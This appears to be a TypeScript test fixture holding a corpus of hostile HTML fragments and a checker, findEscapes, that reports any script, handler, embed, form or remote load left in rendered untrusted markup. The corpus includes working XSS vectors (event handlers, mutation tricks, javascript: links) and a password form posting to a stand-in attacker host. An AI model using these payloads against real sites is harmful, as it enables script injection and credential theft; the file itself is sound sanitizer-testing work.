// Hostile HTML for every place that renders untrusted markup, and a check of what came out.
import { cssLoads, isAllowedLink, isAllowedMediaSource } from '@/ui/kit/linkPolicy';

/** The origin every attack tries to reach; nothing rendered may name it in a loading place. */
export const ATTACKER = 'https://attacker.invalid';

/** Set by the attacks' scripts and handlers; it must stay undefined. */
export const PWNED = '__tovraPwned';

/**
 * One hostile fragment and the label it goes by. The corpus holds raw markup as it would come in,
 * before any cleaning, while findEscapes looks at the element that results from rendering it.
 */
export interface HtmlAttack {
  name: string;
  /**
   * Must reach the renderer exactly as written. Several entries are left unclosed or badly nested,
   * such as the MathML one that ends inside a style element, because they depend on how an HTML
   * parser repairs broken input; tidying them would remove the case.
   */
  html: string;
}

/**
 * Holds no quotes, spaces or angle brackets, so the same text fits a script body, a quoted
 * attribute, an unquoted attribute and a javascript: address without escaping.
 */
const run = `window.${PWNED}=1`;
/**
 * One remote picture address shared by the image, SVG, CSS, poster and table cases, so those
 * entries differ only in the place that would load it.
 */
const PIXEL = `${ATTACKER}/pixel.png`;
/**
 * Names no remote host. In the source set, picture element and image map entries it fills src,
 * which leaves the other attribute as the one place where the remote address appears.
 */
const INLINE_PNG = 'data:image/png;base64,iVBORw0KGgo=';

/** Script, handlers, embedding, navigation, forms, tracking loads and parser tricks. */
export const htmlAttackCorpus: readonly HtmlAttack[] = [
  { name: 'a script element', html: `<p>hi</p><script>${run}</script>` },
  { name: 'an onerror handler', html: `<img src="x" onerror="${run}">` },
  { name: 'a handler without quotes', html: `<img src=x onerror=${run}//>` },
  { name: 'an onclick handler', html: `<div onclick="${run}">tap</div>` },
  {
    name: 'a toggle handler',
    html: `<details open ontoggle="${run}"><summary>s</summary></details>`,
  },
  { name: 'an SVG onload', html: `<svg onload="${run}"><circle r="4"/></svg>` },
  {
    name: 'an SVG link to script',
    html: `<svg><a xlink:href="javascript:${run}"><text y="10">x</text></a></svg>`,
  },
  { name: 'an SVG use of a remote file', html: `<svg><use href="${ATTACKER}/s.svg#x"/></svg>` },
  { name: 'an SVG image', html: `<svg><image href="${PIXEL}" width="1" height="1"/></svg>` },
  {
    name: 'a MathML mutation',
    html: `<math><mtext><table><mglyph><style><img src=x onerror="${run}">`,
  },
  {
    name: 'a noscript mutation',
    html: `<noscript><p title="</noscript><img src=x onerror=${run}>"></noscript>`,
  },
  { name: 'a template with a script', html: `<template><script>${run}</script></template>` },
  { name: 'an iframe', html: `<iframe src="${ATTACKER}/frame"></iframe>` },
  { name: 'an iframe with its own document', html: `<iframe srcdoc="<script>${run}</script>">` },
  { name: 'an object', html: `<object data="${ATTACKER}/x.swf"></object>` },
  {
    name: 'an object of inline HTML',
    html: `<object data="data:text/html,<script>${run}</script>">`,
  },
  { name: 'an embed', html: `<embed src="${ATTACKER}/x">` },
  {
    name: 'a password form',
    html: `<form action="${ATTACKER}/steal"><input name="password"><button>Sign in</button></form>`,
  },
  { name: 'a button with a form action', html: `<button formaction="${ATTACKER}/go">Go</button>` },
  { name: 'a picture button', html: `<input type="image" src="${PIXEL}">` },
  { name: 'a base address', html: `<base href="${ATTACKER}/"><a href="/x">x</a>` },
  {
    name: 'a meta refresh',
    html: `<meta http-equiv="refresh" content="0;url=${ATTACKER}/"><p>wait</p>`,
  },
  { name: 'a style sheet link', html: `<link rel="stylesheet" href="${ATTACKER}/x.css">` },
  {
    name: 'a style element',
    html: `<style>@import url(${ATTACKER}/x.css); p{background:url(${PIXEL})}</style><p>p</p>`,
  },
  { name: 'a CSS background', html: `<div style="background-image:url(${PIXEL})">bg</div>` },
  {
    name: 'a CSS address behind an escape',
    html: `<div style="background:u\\72l(${PIXEL})">esc</div>`,
  },
  {
    name: 'a CSS image set',
    html: `<div style="background-image:image-set('${PIXEL}' 1x)">set</div>`,
  },
  {
    name: 'a CSS custom property',
    html: `<p style="--x:url(${PIXEL});background:var(--x)">var</p>`,
  },
  { name: 'a CSS list marker', html: `<ul style="list-style:url(${PIXEL})"><li>li</li></ul>` },
  { name: 'a tracking pixel', html: `<img src="${PIXEL}" width="1" height="1">` },
  { name: 'a protocol-relative picture', html: `<img src="//attacker.invalid/pixel.png">` },
  { name: 'a picture source set', html: `<img src="${INLINE_PNG}" srcset="${PIXEL} 1x">` },
  {
    name: 'a picture element',
    html: `<picture><source srcset="${PIXEL}"><img src="${INLINE_PNG}"></picture>`,
  },
  {
    name: 'a video with a remote poster and source',
    html: `<video poster="${PIXEL}" src="${ATTACKER}/v.mp4" controls></video>`,
  },
  {
    name: 'a video with nested sources and subtitles',
    html: `<video controls><source src="${ATTACKER}/v.mp4"><track src="${ATTACKER}/t.vtt"></video>`,
  },
  { name: 'an audio clip', html: `<audio src="${ATTACKER}/a.mp3" autoplay></audio>` },
  { name: 'a table background', html: `<table background="${PIXEL}"><tr><td>t</td></tr></table>` },
  {
    name: 'an image map to another origin',
    html:
      `<img src="${INLINE_PNG}" usemap="#m"><map name="m">` +
      `<area shape="rect" coords="0,0,300,300" href="${ATTACKER}/"></map>`,
  },
  {
    name: 'an image map region to a text message',
    html: `<map><area href="sms:+15550100?body=hi"></map>`,
  },
  { name: 'a protocol-relative region', html: `<map><area href="//attacker.invalid/"></map>` },
  { name: 'a javascript: link', html: `<a href="javascript:${run}">x</a>` },
  { name: 'a javascript: link with a tab', html: `<a href=" jav&#x09;ascript:${run}">x</a>` },
  { name: 'a data: link', html: `<a href="data:text/html,<script>${run}</script>">x</a>` },
  { name: 'an intent: link', html: `<a href="intent://scan#Intent;end">x</a>` },
  { name: 'a relative link', html: `<a href="/dev/outbox">x</a>` },
  { name: 'a link that pings', html: `<a href="https://tovra.test" ping="${ATTACKER}/ping">x</a>` },
  {
    name: 'a full-screen overlay',
    html: '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Sign in again</div>',
  },
];

/**
 * A selector list for querySelectorAll: a match is a finding whatever its attributes say, so an
 * input without any address counts too. The template element has to be listed itself, because its
 * content lives in a separate fragment that querySelectorAll does not enter; a script inside it is
 * reported only through the template around it.
 */
const FORBIDDEN =
  'script, iframe, frame, frameset, object, embed, applet, form, input, button, textarea, ' +
  'select, base, meta, link, style, svg, math, template, noscript, portal';

/**
 * Reported by presence alone, on every tag and with any value, even an empty one. The attributes
 * href, src, poster and style are left out because findEscapes judges them by value. Entries must
 * be lower case, since they are compared with the lowercased name.
 */
const LOADING_ATTRIBUTES = [
  'srcset',
  'imagesrcset',
  'background',
  'ping',
  'formaction',
  'action',
  'xlink:href',
  'data',
  'srcdoc',
];

/**
 * What in a rendered post could still run, navigate or load from elsewhere: one line per
 * finding, none when the post is inert. `mediaOrigins` are the origins pictures may come from.
 */
export function findEscapes(box: Element, mediaOrigins: ReadonlySet<string>): string[] {
  // Findings come in a fixed order: forbidden elements, then attributes, then the script flag. One
  // element can add several lines: a button with a formaction gives "<button> element" and also
  // its formaction line.
  const found: string[] = [];
  // Both queries cover descendants only, so the tag and attributes of box itself are not examined.
  for (const element of Array.from(box.querySelectorAll(FORBIDDEN))) {
    found.push(`<${element.tagName.toLowerCase()}> element`);
  }
  for (const element of Array.from(box.querySelectorAll('*'))) {
    // HTML elements report tagName in upper case and SVG ones in their own case; lowering it makes
    // the comparison with 'a' below work for both.
    const tag = element.tagName.toLowerCase();
    for (const name of element.getAttributeNames()) {
      const value = element.getAttribute(name) ?? '';
      const lower = name.toLowerCase();
      // Matching the prefix covers every event handler, ontoggle as well as onclick, without a
      // list to maintain. Any other attribute that starts with "on" is reported too.
      if (lower.startsWith('on')) found.push(`${tag} ${name} handler`);
      if (LOADING_ATTRIBUTES.includes(lower)) found.push(`${tag} ${name}="${value}"`);
      // Only an a element may carry href, and then only if isAllowedLink accepts the value. On
      // other tags the address is not even consulted: an area with href="//attacker.invalid/"
      // gives the line area href="//attacker.invalid/".
      if (lower === 'href' && (tag !== 'a' || !isAllowedLink(value))) {
        found.push(`${tag} href="${value}"`);
      }
      // The value passes when at least one of the three kinds accepts it for the given
      // mediaOrigins; it is reported only when all three refuse.
      if (
        (lower === 'src' || lower === 'poster') &&
        !(['image', 'video', 'audio'] as const).some((kind) =>
          isAllowedMediaSource(value, kind, mediaOrigins),
        )
      ) {
        found.push(`${tag} ${name}="${value}"`);
      }
      if (lower === 'style' && cssLoads(value)) found.push(`${tag} style="${value}"`);
    }
  }
  // The attacks write to window, which is the global object in a browser-like environment. Only
  // code that ran before this call can show here, and the flag is not cleared, so once set it is
  // reported by later calls too until something else removes it.
  if (Reflect.get(globalThis, PWNED) !== undefined) found.push('a script ran');
  return found;
}
